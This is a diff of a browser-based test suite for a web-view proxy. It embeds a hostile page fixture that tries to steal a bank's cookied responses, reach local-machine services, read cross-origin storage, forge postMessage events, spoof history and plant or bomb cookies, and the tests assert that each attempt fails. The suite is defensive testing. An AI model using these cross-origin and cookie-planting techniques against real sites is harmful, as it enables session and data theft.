@@ -1,34 +1,109 @@
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { mkdtemp, rm, writeFile } from 'node:fs/promises';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import type { Browser, Page } from 'playwright-core';
+import { build } from 'vite';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { DeviceBridge } from '../../../src/device/bridge/device_bridge';
-import { startDeviceServer, type DeviceServer } from '../../../src/device/server/device_server';
+import { isPrivateAddress } from '../../../src/device/network/web_view_proxy/address_policy';
 import { WebViewHost } from '../../../src/device/network/web_view_proxy/web_view_services';
 import { registerOwnPort } from '../../../src/device/network/source_request/own_ports';
-import { proxiedPath } from '../../../src/shared/web_view/web_view_address';
+import { RouteTable } from '../../../src/device/server/route_table';
+import { startDeviceServer, type DeviceServer } from '../../../src/device/server/device_server';
+import type { WebViewSessionApi } from '../../../src/shared/web_view/web_view_api';
 import { chromiumForTests, launchChromium } from '../../support/chromium';
 import { startFixtureServer, type FixtureServer } from '../../support/fixture_server';
 
 const chromiumPath = chromiumForTests();
+const wait = { timeout: 20_000 };
 
-/** The screen stand-in: frames a page and keeps every message with its origin and whether the frame sent it. */
-const SCREEN_PAGE = `<!doctype html><html><body><iframe id="view" sandbox="allow-scripts allow-same-origin allow-forms"></iframe>
+/**
+ * The screen stand-in: the real `WebViewController` (bundled for the page) over the device's session,
+ * which the test relays; every event it reports is kept in `window.events`.
+ */
+const SCREEN_PAGE = `<!doctype html><html><body>
+<iframe id="view" data-testid="web-view-frame" sandbox="allow-scripts allow-forms"></iframe>
+<script src="/assets/controller.js"></script>
 <script>
-  window.got = [];
-  addEventListener('message', (e) => {
-    const frame = document.getElementById('view').contentWindow;
-    window.got.push({ origin: e.origin, fromFrame: e.source === frame, data: e.data });
+  window.events = [];
+  const call = (method) => (...args) => window.deviceCall(method, JSON.stringify(args)).then((t) => (t === undefined ? undefined : JSON.parse(t)));
+  const session = { openPage: call('openPage'), enter: call('enter'), setMode: call('setMode'), cookies: call('cookies'), closePage: call('closePage') };
+  window.openView = (mode) => {
+    const view = new WebViewLib.WebViewController(session, { mode });
+    const record = (kind) => (...args) => window.events.push([kind, ...args]);
+    view.events = { onLoadStart: record('start'), onLoadStop: record('stop'), onHistory: record('history'), onLoadError: record('error') };
+    view.addJavaScriptHandler('elementSelected', record('picked'));
+    const frame = document.getElementById('view');
+    frame.onload = () => view.frameLoaded();
+    view.attach(frame);
+    window.view = view;
+    return true;
+  };
+</script></body></html>`;
+
+/** What a hostile site's page tries: each result is reported to the test through its own server. */
+const HOSTILE_PAGE = (bank: string, service: string) => `<!doctype html><html><head><title>hostile</title>
+<script>
+  // set before the agent's first message would be too late for the agent: it runs first; try anyway
+  const stolen = [];
+  Object.defineProperty(Object.prototype, 'tavoriWebView', { set(v) { stolen.push(v); }, get() { return stolen[0]; }, configurable: true });
+</script></head><body><p id="mark">hostile</p>
+<script>
+  const results = {};
+  const report = (name, value) => {
+    results[name] = value;
+    navigator.sendBeacon('/report', JSON.stringify({ name, value }));
+  };
+  const text = (r) => r.text();
+  const attempt = (name, run) => Promise.resolve().then(run).then((v) => report(name, v), (e) => report(name, 'failed: ' + e.name));
+  [
+    () => attempt('bankPage', () => fetch('${bank}/account').then(text)),
+    // the bank's own site host is no secret (its key is a digest of its origin), but no page of another site reaches it
+    () => attempt('bankHost', () => crypto.subtle.digest('SHA-256', new TextEncoder().encode('\\n${bank}')).then((d) => {
+      const key = [...new Uint8Array(d)].map((b) => b.toString(16).padStart(2, '0')).join('').slice(0, 32);
+      // the browser's own fetch, from a realm the agent never saw
+      const realm = document.body.appendChild(document.createElement('iframe')).contentWindow;
+      return realm.fetch('http://' + key + '.localhost:' + location.port + '/').then((r) => r.status);
+    })),
+    () => attempt('service', () => fetch('${service}/secret').then((r) => r.status)),
+    () => attempt('serviceByRedirect', () => fetch('/to-service').then((r) => r.status)),
+    () => attempt('history', () => { history.replaceState(null, '', 'https://bank.example/login'); return location.href; }),
+    () => attempt('bankStorage', () => new Promise((resolve) => {
+      const frame = document.createElement('iframe');
+      frame.src = '${bank}/storage.html';
+      frame.onload = () => { try { resolve(frame.contentWindow.localStorage.getItem('bank')); } catch (e) { resolve('failed: ' + e.name); } };
+      document.body.appendChild(frame);
+    })),
+  ].reduce((done, next) => done.then(next), Promise.resolve()).then(() => {
+    // forged agent messages: a port of the page's own, and a message straight to the screen
+    const channel = new MessageChannel();
+    parent.postMessage({ kind: 'hello', tavoriWebView: stolen[0] }, '*', [channel.port2]);
+    channel.port1.postMessage({ kind: 'start', url: 'https://bank.example/', status: 200 });
+    parent.postMessage({ kind: 'history', url: 'https://bank.example/forged' }, '*');
+    // the browser's own replaceState, from a realm the agent never saw, then a hash change the agent reports
+    const realm = document.createElement('iframe');
+    document.body.appendChild(realm);
+    realm.contentWindow.History.prototype.replaceState.call(history, null, '', location.pathname.replace(/\\/https?\\/[^/]+\\//, '/https/bank.example/'));
+    location.hash = 'moved';
+    report('stolen', stolen.length);
+    report('done', true);
+    // last, as it locks this page out of its own site host: cookies tossed at the device and a cookie bomb
+    setTimeout(() => {
+      document.cookie = 'device_session_DEVICEPORT=planted; path=/bridge';
+      for (let i = 0; i < 6; i++) document.cookie = 'bomb' + i + '=' + 'x'.repeat(4000) + '; path=/';
+      document.title = 'tossed';
+    }, 200);
   });
 </script></body></html>`;
 
-/** What a site's page tries against the device that frames it, reported to its parent. */
+/** What a site's page tries against the device that frames it. */
 const PROBE_PAGE = (device: string) => `<!doctype html><html><head><title>probe</title></head><body>
 <a id="next" href="/second.html">next</a>
 <button id="popup" onclick="window.open('/second.html')">popup</button>
 <script>
-  const report = (name, value) => parent.postMessage({ probe: name, value }, '*');
+  const report = (name, value) => navigator.sendBeacon('/report', JSON.stringify({ name, value }));
   report('cookie', document.cookie);
   fetch('${device}/', { credentials: 'include' })
     .then((r) => report('fetch', r.status)).catch(() => report('fetch', 'failed'));
@@ -48,29 +123,59 @@ const PROBE_PAGE = (device: string) => `<!doctype html><html><head><title>probe<
   x.onload = () => report('xhr', x.status);
   x.onerror = () => report('xhr', 'error');
   x.send();
-  report('forgery', null);
-  parent.postMessage({ kind: 'handler', name: 'elementSelected', args: ['#forged@text'], tavoriWebView: 'guess' }, '*');
 </script></body></html>`;
 
-describe.skipIf(!chromiumPath)('the web-view proxy in Chromium', () => {
+describe.skipIf(!chromiumPath)('hostile pages in the web view, in Chromium', () => {
   let browser: Browser;
   let page: Page;
   let server: DeviceServer;
-  let site: FixtureServer;
+  let hostile: FixtureServer;
+  let bank: FixtureServer;
+  let service: Server;
+  const serviceHits: string[] = [];
   let uiRoot: string;
   let screenOrigins: ReadonlySet<string> | undefined;
-  const host = new WebViewHost({ host: '127.0.0.1' }, () => screenOrigins);
+  const reports = new Map<string, unknown>();
   const imageRequests: string[] = [];
+  // 127.0.0.1 plays the public address of the sites; 127.0.0.2 is a service of this machine
+  const host = new WebViewHost(
+    {
+      host: '127.0.0.1',
+      addressPolicy: {
+        lookup: async (name) => (name === 'localhost' ? ['127.0.0.1'] : Promise.reject(new Error(name))),
+        isPrivate: (address) => address !== '127.0.0.1' && isPrivateAddress(address),
+      },
+    },
+    () => screenOrigins,
+  );
+  let session: WebViewSessionApi & { dispose(): void };
   let releaseDevicePort: (() => void) | undefined;
 
   beforeAll(async () => {
     uiRoot = await mkdtemp(join(tmpdir(), 'web-view-screen-'));
+    const bundle = await build({
+      configFile: false,
+      logLevel: 'silent',
+      build: {
+        write: false,
+        minify: false,
+        lib: {
+          entry: new URL('../../../src/ui/widgets/web_view/web_view_controller.ts', import.meta.url).pathname,
+          formats: ['iife'],
+          name: 'WebViewLib',
+        },
+      },
+    });
+    const output = (Array.isArray(bundle) ? bundle[0] : bundle) as { output: { code?: string }[] };
     await writeFile(join(uiRoot, 'index.html'), SCREEN_PAGE);
-    const { RouteTable } = await import('../../../src/device/server/route_table');
     const routes = new RouteTable();
-    routes.addRoute('/assets', (req, res) => {
+    routes.addRoute('/assets/dot.png', (req, res) => {
       imageRequests.push(req.url ?? '');
       res.writeHead(404).end();
+    });
+    routes.addRoute('/assets/controller.js', (_req, res) => {
+      res.writeHead(200, { 'Content-Type': 'text/javascript' });
+      res.end(output.output[0].code);
     });
     server = await startDeviceServer({
       host: '127.0.0.1',
@@ -83,51 +188,139 @@ describe.skipIf(!chromiumPath)('the web-view proxy in Chromium', () => {
     });
     screenOrigins = new Set([server.origin]);
     releaseDevicePort = registerOwnPort(server.port, 'bridge');
-    site = await startFixtureServer({
+    service = createServer((req, res) => {
+      serviceHits.push(req.url ?? '');
+      res.end('secret of the service');
+    });
+    await new Promise<void>((resolve) => service.listen(0, '127.0.0.2', resolve));
+    const servicePort = (service.address() as AddressInfo).port;
+    bank = await startFixtureServer({
+      '/account': (req) => ({ body: req.headers.cookie?.includes('bank=secret') ? 'balance of ann' : 'anonymous' }),
+      '/storage.html': '<title>bank</title><script>try { localStorage.setItem("bank", "token") } catch (e) {}</script>',
+      '/login.html': {
+        body: '<title>bank login</title><script>document.cookie = "bankjs=written-by-script; path=/"</script>',
+        setCookie: 'bank=secret; Path=/; HttpOnly',
+      },
+    });
+    const bankSite = `http://localhost:${new URL(bank.baseUrl).port}`;
+    hostile = await startFixtureServer({
+      '/hostile.html': HOSTILE_PAGE(bankSite, `http://127.0.0.2:${servicePort}`).replace(
+        'DEVICEPORT',
+        String(server.port),
+      ),
       '/probe.html': PROBE_PAGE(server.origin),
       '/api/echo': { body: 'echo from the site', contentType: 'text/plain' },
       '/second.html': '<title>second</title><p>two</p>',
-      '/storage.html': `<title>storage</title><script>
-        const before = localStorage.getItem('who');
-        localStorage.setItem('who', String(Number(before ?? 0) + 1));
-        sessionStorage.tab = 'here';
-        parent.postMessage({ probe: 'storage', value: { before, keys: Object.keys(localStorage), session: Object.entries(sessionStorage) } }, '*');
-      </script>`,
       '/list.html':
         '<title>list</title><div class="book-list"><div></div><div><a class="item active" href="/book/2">two</a></div></div>',
+      '/to-service': { status: 302, redirect: `http://127.0.0.2:${servicePort}/secret`, body: '' },
+      'POST /report': (req) => {
+        const { name, value } = JSON.parse(req.text()) as { name: string; value: unknown };
+        reports.set(name, value);
+        return { body: '' };
+      },
     });
+    session = host.session();
     browser = await launchChromium(chromiumPath!);
     page = await (await browser.newContext()).newPage();
+    await page.exposeFunction('deviceCall', async (method: keyof WebViewSessionApi, args: string) => {
+      const result = await (session[method] as (...a: unknown[]) => Promise<unknown>)(
+        ...(JSON.parse(args) as unknown[]),
+      );
+      return result === undefined ? undefined : JSON.stringify(result);
+    });
     await page.goto(server.signInUrl);
-  });
+    await page.waitForFunction(() => 'openView' in window);
+  }, 60_000);
 
   afterAll(async () => {
     releaseDevicePort?.();
+    session?.dispose();
     await browser?.close();
     await host.close();
     await server?.close();
-    await site?.close();
+    await hostile?.close();
+    await bank?.close();
+    await new Promise((resolve) => service?.close(resolve));
     await rm(uiRoot, { recursive: true, force: true });
   });
 
-  it('shows the page on its own origin, where it can reach neither the device nor the network directly', async () => {
-    const session = host.session();
-    const opened = await session.openPage({ screenOrigin: server.origin, mode: 'plain' });
-    const address = opened.proxyOrigin + proxiedPath(opened.token, new URL(site.url('/probe.html')))!;
+  const events = () => page.evaluate(() => (window as unknown as { events: unknown[][] }).events);
+  const show = async (url: string, mode = 'plain') => {
     await page.evaluate(
-      (src) => (document.getElementById('view') as HTMLIFrameElement).setAttribute('src', src),
-      address,
+      ([m, u]) => {
+        const w = window as unknown as {
+          openView(m: string): void;
+          view: { loadUrl(u: string): Promise<boolean> };
+          events: unknown[];
+        };
+        w.events = [];
+        w.openView(m);
+        return w.view.loadUrl(u);
+      },
+      [mode, url] as const,
     );
-    await page.waitForFunction(
-      () => (window as unknown as { got: { data: { probe?: string } }[] }).got.filter((m) => m.data.probe).length >= 9,
+    await expect.poll(async () => (await events()).some((e) => e[0] === 'stop'), wait).toBe(true);
+  };
+
+  it("a bank's page and a login whose session cookie its script writes: both reach the bank's own requests", async () => {
+    await show(`http://localhost:${new URL(bank.baseUrl).port}/login.html`, 'page');
+    const frameHost = new URL(page.frames()[1].url()).hostname;
+    expect(frameHost).toMatch(/^[0-9a-f]{32}\.localhost$/);
+    await expect.poll(() => page.frames()[1].evaluate(() => document.cookie)).toBe('bankjs=written-by-script');
+    const captured = (await page.evaluate(
+      (u) => (window as unknown as { view: { cookies(u: string[]): Promise<unknown> } }).view.cookies([u]),
+      `http://localhost:${new URL(bank.baseUrl).port}/login.html`,
+    )) as Record<string, string[]>;
+    expect(Object.values(captured)[0]).toEqual(['bank=secret; Path=/', 'bankjs=written-by-script; Path=/']);
+    // the heading's host is the one the device served
+    expect((await events()).find((e) => e[0] === 'start')![1]).toBe(
+      `http://localhost:${new URL(bank.baseUrl).port}/login.html`,
+    );
+  });
+
+  it('a hostile page reads no other site, no storage of it, no service of this machine, and forges nothing', async () => {
+    // the bank's cookie sits in the device's web-view jar, as after a visit
+    await host.pages.sharedJar.setCookie(
+      'bank=secret; Path=/; HttpOnly',
+      `http://localhost:${new URL(bank.baseUrl).port}/`,
+    );
+    await show(hostile.url('/hostile.html'));
+    await expect.poll(() => reports.get('done'), wait).toBe(true);
+    expect(Object.fromEntries(reports)).toMatchObject({
+      // through its own site host: the bank's page as anyone may read it, without the bank's cookie
+      bankPage: 'anonymous',
+      bankHost: 'failed: TypeError',
+      service: 502,
+      serviceByRedirect: 502,
+      history: 'failed: SecurityError',
+      bankStorage: 'failed: SecurityError',
+      stolen: 0,
+    });
+    expect(serviceHits).toEqual([]);
+    expect(bank.requests.filter((r) => r.url.pathname === '/account').map((r) => r.headers.cookie)).toEqual([
       undefined,
-      { timeout: 20_000 },
-    );
-    const got = await page.evaluate(
-      () => (window as unknown as { got: { origin: string; fromFrame: boolean; data: Record<string, unknown> }[] }).got,
-    );
-    const probes = Object.fromEntries(got.filter((m) => m.data.probe).map((m) => [m.data.probe, m.data.value]));
-    expect(probes).toMatchObject({
+    ]);
+    await page.waitForTimeout(500);
+    const seen = await events();
+    // the screen took neither the forged start nor any history of another origin
+    expect(seen.filter((e) => e[0] === 'start').map((e) => e[1])).toEqual([hostile.url('/hostile.html')]);
+    expect(seen.filter((e) => e[0] === 'history' && String(e[1]).includes('bank.example'))).toEqual([]);
+    await expect.poll(() => page.frames()[1].title(), wait).toBe('tossed');
+    // the page's cookies stayed on its own site host: the screen's origin has only the device's session
+    const deviceCookies = await page.context().cookies(server.origin);
+    expect(deviceCookies.map((c) => c.name)).toEqual([`device_session_${server.port}`]);
+    const status = await page.evaluate(() => fetch('/').then((r) => r.status));
+    expect(status).toBe(200);
+    // the page locked only itself out; the next tests start from clean site hosts
+    await page.context().clearCookies({ domain: /\.localhost$/ });
+  });
+
+  it('keeps a page from the device: no cookie, no fetch, no socket, no image, no top navigation', async () => {
+    reports.clear();
+    await show(hostile.url('/probe.html'));
+    await expect.poll(() => reports.size, wait).toBeGreaterThanOrEqual(8);
+    expect(Object.fromEntries(reports)).toMatchObject({
       cookie: '',
       // the agent sends it through the proxy, which never fetches the device's ports
       fetch: 502,
@@ -140,128 +333,38 @@ describe.skipIf(!chromiumPath)('the web-view proxy in Chromium', () => {
     });
     expect(page.url()).toBe(`${server.origin}/`);
     expect(imageRequests).toEqual([]);
-    // the agent spoke first, from the frame, on the proxy's origin, with the page's key
-    const agent = got.filter((m) => m.data.tavoriWebView === opened.key);
-    expect(agent[0]).toMatchObject({
-      origin: opened.proxyOrigin,
-      fromFrame: true,
-      data: { kind: 'start', url: site.url('/probe.html'), status: 200 },
-    });
-    expect(agent.map((m) => m.data.kind)).toContain('loaded');
-    // the page's own forgery cannot know the key
-    expect(got.some((m) => m.data.kind === 'handler' && m.data.tavoriWebView === opened.key)).toBe(false);
-    session.dispose();
   });
 
-  it('refuses a frame without a live token, and a page that would frame the proxy elsewhere', async () => {
-    const session = host.session();
-    const opened = await session.openPage({ screenOrigin: server.origin, mode: 'plain' });
-    const address = opened.proxyOrigin + proxiedPath(opened.token, new URL(site.url('/second.html')))!;
-    session.dispose();
-    const reply = await page.request.get(address);
-    expect(reply.status()).toBe(403);
+  it("opens pages only for the device's own screen", async () => {
     await expect(session.openPage({ screenOrigin: 'http://evil.example', mode: 'plain' })).rejects.toThrow();
-    await expect(session.openPage({ screenOrigin: site.baseUrl, mode: 'plain' })).rejects.toThrow();
+    await expect(session.openPage({ screenOrigin: hostile.baseUrl, mode: 'plain' })).rejects.toThrow();
   });
 
   it.each(['#next', '#popup'])(
     'keeps navigation by %s inside the view without adding to the tab history',
     async (which) => {
-      const session = host.session();
-      const opened = await session.openPage({ screenOrigin: server.origin, mode: 'plain' });
-      const address = opened.proxyOrigin + proxiedPath(opened.token, new URL(site.url('/probe.html')))!;
-      await page.goto(server.origin + '/');
+      await show(hostile.url('/probe.html'));
       const before = await page.evaluate(() => history.length);
-      await page.evaluate(
-        (src) => (document.getElementById('view') as HTMLIFrameElement).setAttribute('src', src),
-        address,
-      );
-      const frame = page.frameLocator('#view');
-      await frame.locator(which).click();
-      await page.waitForFunction(
-        (key) =>
-          (window as unknown as { got: { data: Record<string, unknown> }[] }).got.some(
-            (m) =>
-              m.data.tavoriWebView === key && m.data.kind === 'loaded' && String(m.data.url).endsWith('/second.html'),
-          ),
-        opened.key,
-        { timeout: 10_000 },
-      );
+      await page.frameLocator('#view').locator(which).click();
+      await expect
+        .poll(async () => (await events()).some((e) => e[0] === 'stop' && String(e[1]).endsWith('/second.html')), wait)
+        .toBe(true);
       expect(await page.evaluate(() => history.length)).toBe(before);
-      session.dispose();
     },
   );
 
-  it('picks an element on the command of the screen only, without following the link', async () => {
-    const session = host.session();
-    const opened = await session.openPage({ screenOrigin: server.origin, mode: 'page' });
-    const address = opened.proxyOrigin + proxiedPath(opened.token, new URL(site.url('/list.html')))!;
-    await page.goto(server.origin + '/');
-    await page.evaluate(
-      (src) => (document.getElementById('view') as HTMLIFrameElement).setAttribute('src', src),
-      address,
+  it('picks an element on the command of the screen, without following the link', async () => {
+    await show(hostile.url('/list.html'), 'page');
+    await page.evaluate(() =>
+      (window as unknown as { view: { command(k: string, e: object): Promise<unknown> } }).view.command('pick', {
+        on: true,
+      }),
     );
-    const messages = () =>
-      page.evaluate(
-        (key) =>
-          (window as unknown as { got: { data: Record<string, unknown> }[] }).got
-            .filter((m) => m.data.tavoriWebView === key)
-            .map((m) => m.data),
-        opened.key,
-      );
-    await expect.poll(async () => (await messages()).some((m) => m.kind === 'loaded'), { timeout: 20_000 }).toBe(true);
-    const send = (message: Record<string, unknown>, origin: string) =>
-      page.evaluate(
-        ([data, target]) =>
-          (document.getElementById('view') as HTMLIFrameElement).contentWindow!.postMessage(data, target),
-        [message, origin] as const,
-      );
-    // a command without the key, or for another origin, is not taken
-    await send({ kind: 'pick', on: true, id: 1, tavoriWebView: 'guess' }, opened.proxyOrigin);
-    await send({ kind: 'pick', on: true, id: 2, tavoriWebView: opened.key }, site.baseUrl);
-    await send({ kind: 'pick', on: true, id: 3, tavoriWebView: opened.key }, opened.proxyOrigin);
-    await expect.poll(async () => (await messages()).filter((m) => m.kind === 'reply').map((m) => m.id)).toEqual([3]);
     await page.frameLocator('#view').locator('a.item').click();
     await expect
-      .poll(async () => (await messages()).find((m) => m.kind === 'handler'))
-      .toMatchObject({ name: 'elementSelected', args: ['div.book-list > div:nth-of-type(2) > a.item@href'] });
+      .poll(async () => (await events()).find((e) => e[0] === 'picked'), wait)
+      .toEqual(['picked', ['div.book-list > div:nth-of-type(2) > a.item@href']]);
     await page.waitForTimeout(300);
-    expect((await messages()).filter((m) => m.kind === 'start')).toHaveLength(1);
-    session.dispose();
-  });
-
-  it("keeps each site's script storage apart on the shared origin", async () => {
-    const other = await startFixtureServer({ '/storage.html': await (await fetch(site.url('/storage.html'))).text() });
-    const session = host.session();
-    const opened = await session.openPage({ screenOrigin: server.origin, mode: 'plain' });
-    await page.goto(server.origin + '/');
-    const visit = async (url: string) => {
-      const address = opened.proxyOrigin + proxiedPath(opened.token, new URL(url))!;
-      await page.evaluate(() => ((window as unknown as { got: unknown[] }).got = []));
-      await page.evaluate(
-        (src) => (document.getElementById('view') as HTMLIFrameElement).setAttribute('src', src),
-        address,
-      );
-      await page.waitForFunction(() =>
-        (window as unknown as { got: { data: { probe?: string } }[] }).got.some((m) => m.data.probe === 'storage'),
-      );
-      return page.evaluate(
-        () =>
-          (window as unknown as { got: { data: { probe?: string; value: unknown } }[] }).got.find(
-            (m) => m.data.probe === 'storage',
-          )!.data.value,
-      );
-    };
-    expect(await visit(site.url('/storage.html'))).toEqual({ before: null, keys: ['who'], session: [['tab', 'here']] });
-    expect(await visit(other.url('/storage.html'))).toEqual({
-      before: null,
-      keys: ['who'],
-      session: [['tab', 'here']],
-    });
-    // each site counts its own visits
-    expect(await visit(site.url('/storage.html'))).toMatchObject({ before: '1' });
-    expect(await visit(other.url('/storage.html'))).toMatchObject({ before: '1' });
-    session.dispose();
-    await other.close();
+    expect((await events()).filter((e) => e[0] === 'start')).toHaveLength(1);
   });
 });
